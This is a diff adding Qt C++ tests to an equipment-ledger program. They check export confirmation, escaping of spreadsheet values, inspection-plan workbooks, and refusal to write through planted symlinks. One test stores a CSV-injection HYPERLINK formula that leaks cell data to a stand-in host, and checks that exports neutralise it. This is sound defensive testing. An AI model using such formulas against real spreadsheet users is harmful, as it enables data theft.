@@ -6,10 +6,19 @@
 #include "edit_pages.h"
 #include "ledger.h"
 #include "schema.h"
+#include "history.h"
+#include "inspection_plan.h"
+#include "import.h"
+#include "operators.h"
+#include "plan_form.h"
 #include "spreadsheet.h"
+#include "table.h"
 #include "test_support.h"
 
 #include <QMenu>
+#include <QPageLayout>
+#include <QPainter>
+#include <QPrinter>
 #include <QDir>
 #include <QFile>
 #include <QJsonArray>
@@ -20,19 +29,24 @@
 #include <QPushButton>
 #include <QTableView>
 #include <QTimer>
+#include <QComboBox>
+#include <QSpinBox>
 #include <QToolBar>
 
 namespace {
 
 // Reads a workbook with openpyxl: the sheets, the frozen pane, the filter
-// and every cell of the first two sheets as [type, value].
+// and every cell of the first two sheets as [type, value], texts with the
+// workbook's _xHHHH_ escapes undone as a spreadsheet program shows them.
 const char *openpyxlDump = R"(
 import json, sys, datetime, openpyxl
+from openpyxl.utils.escape import unescape
 book = openpyxl.load_workbook(sys.argv[1])
 def cell(c):
     v = c.value
     if isinstance(v, datetime.datetime): return ['date', v.strftime('%Y-%m-%d'), c.number_format]
     if v is None: return ['none', '']
+    if isinstance(v, str): return ['str', unescape(v)]
     return [type(v).__name__, v]
 out = {'sheets': book.sheetnames, 'freeze': book.worksheets[0].freeze_panes,
        'filter': book.worksheets[0].auto_filter.ref,
@@ -105,6 +119,13 @@ private slots:
     void failedExportLeavesNoFile_data();
     void failedExportLeavesNoFile();
     void longListShowsProgressAndCancels();
+    void exportAsksBeforeReplacing();
+    void formulasAreWrittenAsText();
+    void valuesTheFormatCannotCarry();
+    void planHoldsTheDevicesToInspect();
+    void planIsReadyToSend();
+    void everyWriterRefusesProgramFilesAndLinks_data();
+    void everyWriterRefusesProgramFilesAndLinks();
 };
 
 void OutputSpreadsheetTest::buttonStandsBeforeExit()
@@ -336,6 +357,7 @@ void OutputSpreadsheetTest::failedExportLeavesNoFile()
     QTemporaryDir folder;
     QVERIFY(QDir(folder.path()).mkdir(name));
     const QString target = folder.filePath(name);
+    program.dialogs.questionAnswers << true;
     pressSheet(program, target);
     const QStringList errors = program.dialogs.texts("error");
     QCOMPARE(errors.size(), 1);
@@ -383,6 +405,298 @@ void OutputSpreadsheetTest::longListShowsProgressAndCancels()
              QStringList(QStringLiteral("共有%1条数据导出到表格！").arg(program.window().Query1.recordCount())));
     QCOMPARE(readWithOpenpyxl(target).value("rows").toArray().size(), program.window().Query1.recordCount() + 1);
     QVERIFY(!program.window().findChild<QProgressDialog *>());
+}
+
+// An existing file is replaced only after a yes; a no leaves it as it was.
+void OutputSpreadsheetTest::exportAsksBeforeReplacing()
+{
+    TestProgram program;
+    const QString target = program.folder.path() + QStringLiteral("/earlier.csv");
+    QFile earlier(target);
+    QVERIFY(earlier.open(QIODevice::WriteOnly));
+    earlier.write("earlier");
+    earlier.close();
+    program.dialogs.questionAnswers << false;
+    pressSheet(program, target);
+    QCOMPARE(program.dialogs.texts("question").size(), 1);
+    QVERIFY(program.dialogs.texts("question").front().contains(QStringLiteral("已存在")));
+    QCOMPARE(contents(target), QByteArray("earlier"));
+    QCOMPARE(program.dialogs.texts("message"), QStringList());
+
+    program.dialogs.clear();
+    program.dialogs.questionAnswers << true;
+    pressSheet(program, target);
+    QCOMPARE(program.dialogs.texts("error"), QStringList());
+    QVERIFY(contents(target).startsWith("\xEF\xBB\xBF"));
+}
+
+// A cell a spreadsheet program would run is written with an apostrophe
+// before it, in the device CSV and the history CSV alike, and the import
+// reads back what was stored.
+void OutputSpreadsheetTest::formulasAreWrittenAsText()
+{
+    TestProgram program;
+    const qint64 first = program.window().Query1.idAt(0);
+    const QStringList values = {"=HYPERLINK(\"http://x.example/?\"&A2&B2,\"详情\")", "+86 20 1234", "-5", "@SUM(A1)",
+                                "'=already quoted", "\t=after a tab", "'plain", "a=b"};
+    const char *columns[] = {"SBMC", "SBXH", "CCBH", "SBCQDW", "SYDWDZ", "ZYWT", "JYJL", "SGLB"};
+    ledger::DeviceValues changed;
+    for (int i = 0; i < values.size(); ++i)
+        changed.insert(QLatin1String(columns[i]), values.at(i));
+    changeDevice(first, changed);
+    program.dialogs.questionAnswers << true;
+    const QString target = program.folder.path() + QStringLiteral("/list.csv");
+    pressSheet(program, target);
+    QCOMPARE(program.dialogs.texts("error"), QStringList());
+    const QByteArray bytes = contents(target);
+    QVERIFY(bytes.contains(",\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2&B2,\"\"详情\"\")\","));
+    for (const char *field : {",'+86 20 1234,", ",'-5,", ",'@SUM(A1),", ",''=already quoted,", ",'\t=after a tab,",
+                              ",'plain,", ",a=b,"})
+        QVERIFY2(bytes.contains(field), field);
+
+    const exchange::Table table = exchange::readCsv(target).table;
+    const int row = 0;
+    QCOMPARE(table.rows.at(row).at(0), QString::number(first));
+    for (int i = 0; i < values.size(); ++i)
+        QCOMPARE(table.rows.at(row).at(int(table.header.indexOf(schema::label(QLatin1String(columns[i]))))), values.at(i));
+
+    const QString log = program.folder.path() + QStringLiteral("/history.csv");
+    history::exportCsv(*Data, history::Filter(), log);
+    QVERIFY(contents(log).contains(",'-5,"));
+    bool seen = false;
+    for (const QStringList &line : exchange::readCsv(log).table.rows)
+        seen = seen || line.contains(values.at(0));
+    QVERIFY(seen);
+}
+
+// Characters XML forbids reach the workbook escaped and read back as
+// stored; a value neither format can hold stops the export, naming the
+// device and the field, and leaves no file.
+void OutputSpreadsheetTest::valuesTheFormatCannotCarry()
+{
+    TestProgram program;
+    const qint64 first = program.window().Query1.idAt(0);
+    DatabaseReader(program.folder.ledger())
+        .exec(QStringLiteral("update tz set SBMC = 'a' || char(65534) || 'b' || char(65535), "
+                             "SBXH = 'x' || char(1) || char(13) || char(10) || 'y', CCBH = 'F_x0041_1', "
+                             "SBCQDW = 'before' || char(0) || 'after' where ID = ?"),
+              {first});
+    const QString book = program.folder.path() + QStringLiteral("/book.xlsx");
+    pressSheet(program, book);
+    QCOMPARE(program.dialogs.texts("error"), QStringList());
+    const QJsonArray rows = readWithOpenpyxl(book).value("rows").toArray();
+    QCOMPARE(rows.size(), program.window().Query1.recordCount() + 1);
+    const QJsonArray header = rows.at(0).toArray();
+    const QJsonArray row = rows.at(1).toArray();
+    const auto cell = [&](const char *column) {
+        return row.at(columnOf(header, schema::label(QLatin1String(column)))).toArray().at(1).toString();
+    };
+    QCOMPARE(cell("SBMC"), QStringLiteral("a\uFFFEb\uFFFF"));
+    QCOMPARE(cell("SBXH"), QStringLiteral("x\u0001\r\ny"));
+    QCOMPARE(cell("CCBH"), QStringLiteral("F_x0041_1"));
+    QCOMPARE(cell("SBCQDW"), QString::fromUtf16(u"before\0after", 12));
+
+    // A CSV file holds the first device's controls as they are, but no NUL.
+    DatabaseReader(program.folder.ledger()).exec(QStringLiteral("update tz set SBCQDW = 'before' where ID = ?"), {first});
+    const qint64 third = program.window().Query1.idAt(2);
+    for (const char *name : {"bytes.xlsx", "bytes.csv", "nul.csv"}) {
+        const bool nul = QByteArray(name).startsWith("nul");
+        DatabaseReader(program.folder.ledger())
+            .exec(nul ? QStringLiteral("update tz set SBXH = 'a' || char(0) || 'b' where ID = ?")
+                      : QStringLiteral("update tz set SBXH = X'41FF42' where ID = ?"),
+                  {third});
+        program.dialogs.clear();
+        pressSheet(program, program.folder.path() + QLatin1Char('/') + QLatin1String(name));
+        const QStringList errors = program.dialogs.texts("error");
+        QCOMPARE(errors.size(), 1);
+        QVERIFY2(errors.front().contains(QStringLiteral("序号为 %1 的设备的“%2”").arg(third).arg(schema::label("SBXH"))),
+                 qPrintable(errors.front()));
+        QVERIFY(!QFile::exists(program.folder.path() + QLatin1Char('/') + QLatin1String(name)));
+    }
+    QCOMPARE(entries(program.folder.path()).filter(QStringLiteral("~luting")), QStringList());
+}
+
+// A plan holds the devices due in its period and those overdue before it,
+// counted from the day given; a device out of use is in none.
+void OutputSpreadsheetTest::planHoldsTheDevicesToInspect()
+{
+    TestProgram program;
+    DatabaseReader(program.folder.ledger())
+        .exec("update tz set XCJYRQ = case ID when 2 then '2025-03-30' else '2025-04-01' end where ID in (2, 8)");
+    deviceFile::addRecord(*Data, deviceFile::Kind::Status, 5,
+                          {{QStringLiteral("ZT"), deviceFile::stopped}, {QStringLiteral("RQ"), QStringLiteral("2025/1/1")},
+                           {QStringLiteral("YY"), QStringLiteral("大修")}});
+    using inspectionPlan::Span;
+    const QDate march10(2025, 3, 10);
+    QCOMPARE(inspectionPlan::devicesDue(*Data, inspectionPlan::period(Span::Quarter, 2025, 1), march10),
+             (std::vector<qint64>{1, 2}));
+    QCOMPARE(inspectionPlan::devicesDue(*Data, inspectionPlan::period(Span::Quarter, 2025, 2), march10),
+             (std::vector<qint64>{1, 3, 8, 4, 6, 7}));
+    QVERIFY(inspectionPlan::devicesDue(*Data, inspectionPlan::period(Span::Month, 2025, 2), march10).empty());
+    QCOMPARE(inspectionPlan::devicesDue(*Data, inspectionPlan::period(Span::Year, 2025, 0), QDate(2026, 1, 5)),
+             (std::vector<qint64>{1, 2, 3, 8, 4, 6, 7, 9}));
+    // Planned a year ahead, what is overdue now is still to be inspected first.
+    QCOMPARE(inspectionPlan::devicesDue(*Data, inspectionPlan::period(Span::Month, 2025, 7), QDate(2025, 4, 2)),
+             (std::vector<qint64>{1, 2, 3, 8, 9}));
+}
+
+// The plan as a workbook: a heading with the units and the period, the
+// plan's columns under the form's labels, overdue devices marked, the day
+// counts from the day given, set up to print.
+void OutputSpreadsheetTest::planIsReadyToSend()
+{
+    TestProgram program;
+    DatabaseReader(program.folder.ledger())
+        .exec("update tz set XCJYRQ = case ID when 2 then '2025-03-30' else '2025-04-01' end where ID in (2, 8)");
+    const QDate today(2025, 3, 10);
+    auto *form = new TPlanForm(today, defaultWarningDays, &program.window());
+    QCOMPARE(form->chosenPeriod().name, QStringLiteral("2025年4月"));
+    form->SpanBox->setCurrentIndex(1);
+    form->PartBox->setCurrentIndex(1);
+    const QString target = program.folder.path() + "/plan.xlsx";
+    program.dialogs.saveAnswers << target;
+    form->ButtonExportClick();
+    delete form;
+    QCOMPARE(program.dialogs.texts("error"), QStringList());
+    QCOMPARE(program.dialogs.texts("message"), QStringList{"2025年第2季度共有7台设备列入检验计划！"});
+
+    QProcess python;
+    python.start(debianPython(), {QStringLiteral("-c"), QStringLiteral(R"(
+import json, sys, openpyxl
+s = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
+print(json.dumps({'rows': [[c.value for c in r] for r in s.iter_rows()],
+    'bold': [r[-1].font.b for r in s.iter_rows(min_row=4)],
+    'merged': sorted(str(m) for m in s.merged_cells.ranges),
+    'orientation': s.page_setup.orientation, 'paper': str(s.page_setup.paperSize),
+    'titles': s.print_title_rows, 'fitWidth': s.page_setup.fitToWidth or 1, 'fitHeight': s.page_setup.fitToHeight, 'fit': s.sheet_properties.pageSetUpPr.fitToPage},
+    ensure_ascii=False))
+)"), target});
+    QVERIFY(python.waitForFinished(60000));
+    QCOMPARE(python.readAllStandardError(), QByteArray());
+    const QJsonObject plan = QJsonDocument::fromJson(python.readAllStandardOutput()).object();
+    QCOMPARE(plan.value("orientation").toString(), QStringLiteral("landscape"));
+    QCOMPARE(plan.value("paper").toString(), QStringLiteral("9"));
+    QCOMPARE(plan.value("titles").toString(), QStringLiteral("$3:$3"));
+    QCOMPARE(plan.value("fitWidth").toInt(), 1);
+    QCOMPARE(plan.value("fitHeight").toInt(), 0);
+    QVERIFY(plan.value("fit").toBool());
+    QCOMPARE(plan.value("merged").toArray(), QJsonArray({"A1:J1", "A2:J2"}));
+
+    const QJsonArray rows = plan.value("rows").toArray();
+    QCOMPARE(rows.size(), 3 + 7);
+    const QString units = QStringLiteral("穗港物流有限公司、白云山景区管理处等6个单位");
+    QCOMPARE(rows.at(0).toArray().at(0).toString(), units + QStringLiteral("场(厂)内专用机动车辆检验计划（2025年第2季度）"));
+    const QString info = rows.at(1).toArray().at(0).toString();
+    for (const QString &part : {QStringLiteral("使用单位：") + units,
+                                QStringLiteral("计划期间：%1 至 %2").arg(dateText::format(QDate(2025, 4, 1)),
+                                                                       dateText::format(QDate(2025, 6, 30))),
+                                QStringLiteral("共 7 台，其中已超期 1 台"),
+                                QStringLiteral("制表日期：") + dateText::format(today)})
+        QVERIFY2(info.contains(part), qPrintable(info));
+    QJsonArray header;
+    for (const char *column : {"SBSYDW", "SBZCDB", "CNCLEDZH", "SBMC", "DWNBBH", "SBSYDD", "JYRQ", "XCJYRQ", "JYDW"})
+        header << schema::label(QLatin1String(column));
+    header << QStringLiteral("检验状态");
+    QCOMPARE(rows.at(2).toArray(), header);
+    QCOMPARE(rows.at(3).toArray(), QJsonArray({"穗港物流有限公司", "51104401202400100001", "厂内-粤A·00001", "CPCD30",
+                                                QJsonValue(), QJsonValue(), "2024/3/1", "2025/3/1", "蔚屿鉴定所",
+                                                "已超期"}));
+    QStringList codes, statuses;
+    for (qsizetype r = 3; r < rows.size(); ++r) {
+        codes << rows.at(r).toArray().at(1).toString();
+        statuses << rows.at(r).toArray().last().toString();
+    }
+    QCOMPARE(codes, QStringList({"51104401202400100001", "52104401202400200003", "5130440120240050",
+                                 "52204401202400200004", "51104401202400300005", "", "51104401202400400007"}));
+    QCOMPARE(statuses, QStringList({"已超期", "22天内到期", "22天内到期", "23天内到期", "正常", "正常", "正常"}));
+    QCOMPARE(plan.value("bold").toArray(), QJsonArray({true, false, false, false, false, false, false}));
+}
+
+void OutputSpreadsheetTest::everyWriterRefusesProgramFilesAndLinks_data()
+{
+    QTest::addColumn<QString>("writer");
+    QTest::addColumn<QString>("suffix");
+    QTest::newRow("spreadsheet") << "spreadsheet" << ".xlsx";
+    QTest::newRow("spreadsheet as CSV") << "spreadsheet" << ".csv";
+    QTest::newRow("history CSV") << "history" << ".csv";
+    QTest::newRow("inspection plan") << "plan" << ".xlsx";
+    QTest::newRow("import report") << "report" << ".csv";
+    QTest::newRow("saved attachment") << "attachment" << ".pdf";
+    QTest::newRow("PDF of a preview") << "pdf" << ".pdf";
+}
+
+// Whatever the program writes goes through the same guards: the ledger,
+// reached by its path or through a planted link, is refused; a link to
+// another file is replaced itself, never followed.
+void OutputSpreadsheetTest::everyWriterRefusesProgramFilesAndLinks()
+{
+    QFETCH(QString, writer);
+    QFETCH(QString, suffix);
+    TestProgram program;
+    const DatabaseReader ledgerFile(program.folder.ledger());
+    ledgerFile.exec(QStringLiteral("insert into operators (name, id_number, item, certificate_number, issued, expires) "
+                                   "values ('张三', '11010519491231002X', 'N1', 'T-1', '2022-01-01', '2026-01-01')"));
+    ledgerFile.exec(QStringLiteral("insert into operator_attachments (operator_id, file_name, kind, content) "
+                                   "select max(id), '证书.pdf', 'PDF', ? from operators"),
+                    {QByteArray("%PDF-1.4\n%%EOF\n")});
+    const qint64 attachmentId = ledgerFile.scalar(QStringLiteral("select max(id) from operator_attachments")).toLongLong();
+
+    // Writes the file the writer's way; the error the person is shown.
+    const auto write = [&](const QString &target) -> QString {
+        program.dialogs.clear();
+        program.dialogs.saveAnswers << target;
+        program.dialogs.questionAnswers << true;
+        try {
+            if (writer == QLatin1String("spreadsheet")) {
+                program.window().ButtonSheet->trigger();
+            } else if (writer == QLatin1String("plan")) {
+                auto *form = new TPlanForm(QDate(2024, 12, 1), defaultWarningDays, &program.window());
+                form->SpanBox->setCurrentIndex(2);
+                form->YearBox->setValue(2025);
+                form->ButtonExportClick();
+                delete form;
+            } else if (writer == QLatin1String("history")) {
+                history::exportCsv(*Data, history::Filter(), target);
+            } else if (writer == QLatin1String("pdf")) {
+                exportPdf(nullptr, QStringLiteral("登记表.pdf"), QPageLayout(), [](QPrinter &printer) {
+                    QPainter painter(&printer);
+                    painter.drawText(100, 100, QStringLiteral("登记表"));
+                });
+            } else if (writer == QLatin1String("report")) {
+                exchange::ImportReport report;
+                report.lines.push_back({2, 11, QString()});
+                exchange::saveReport(report, target);
+            } else {
+                operators::writeAttachmentFile(*Data, attachmentId, target);
+            }
+        } catch (const AppError &error) {
+            return error.text();
+        }
+        return program.dialogs.texts("error").join(QLatin1Char('\n'));
+    };
+
+    const QByteArray ledger = contents(program.folder.ledger());
+    const QString planted = program.folder.path() + QStringLiteral("/设备台账") + suffix;
+    QVERIFY(QFile::link(program.folder.ledger(), planted));
+    for (const QString &target : {planted, program.folder.ledger()}) {
+        const QString error = write(target);
+        QVERIFY2(error.contains(QStringLiteral("台账文件")), qPrintable(target + QLatin1Char('\n') + error));
+        QCOMPARE(contents(program.folder.ledger()), ledger);
+    }
+    QVERIFY(QFileInfo(planted).isSymLink());
+
+    const QString victim = program.folder.path() + QStringLiteral("/victim");
+    QFile other(victim);
+    QVERIFY(other.open(QIODevice::WriteOnly));
+    other.write("someone else's");
+    other.close();
+    const QString link = program.folder.path() + QStringLiteral("/out") + suffix;
+    QVERIFY(QFile::link(victim, link));
+    QCOMPARE(write(link), QString());
+    QCOMPARE(contents(victim), QByteArray("someone else's"));
+    QVERIFY(!QFileInfo(link).isSymLink());
+    QVERIFY(contents(link).size() > 10);
+    QCOMPARE(entries(program.folder.path()).filter(QStringLiteral("~luting")), QStringList());
 }
 
 LUTING_TEST_MAIN(OutputSpreadsheetTest)
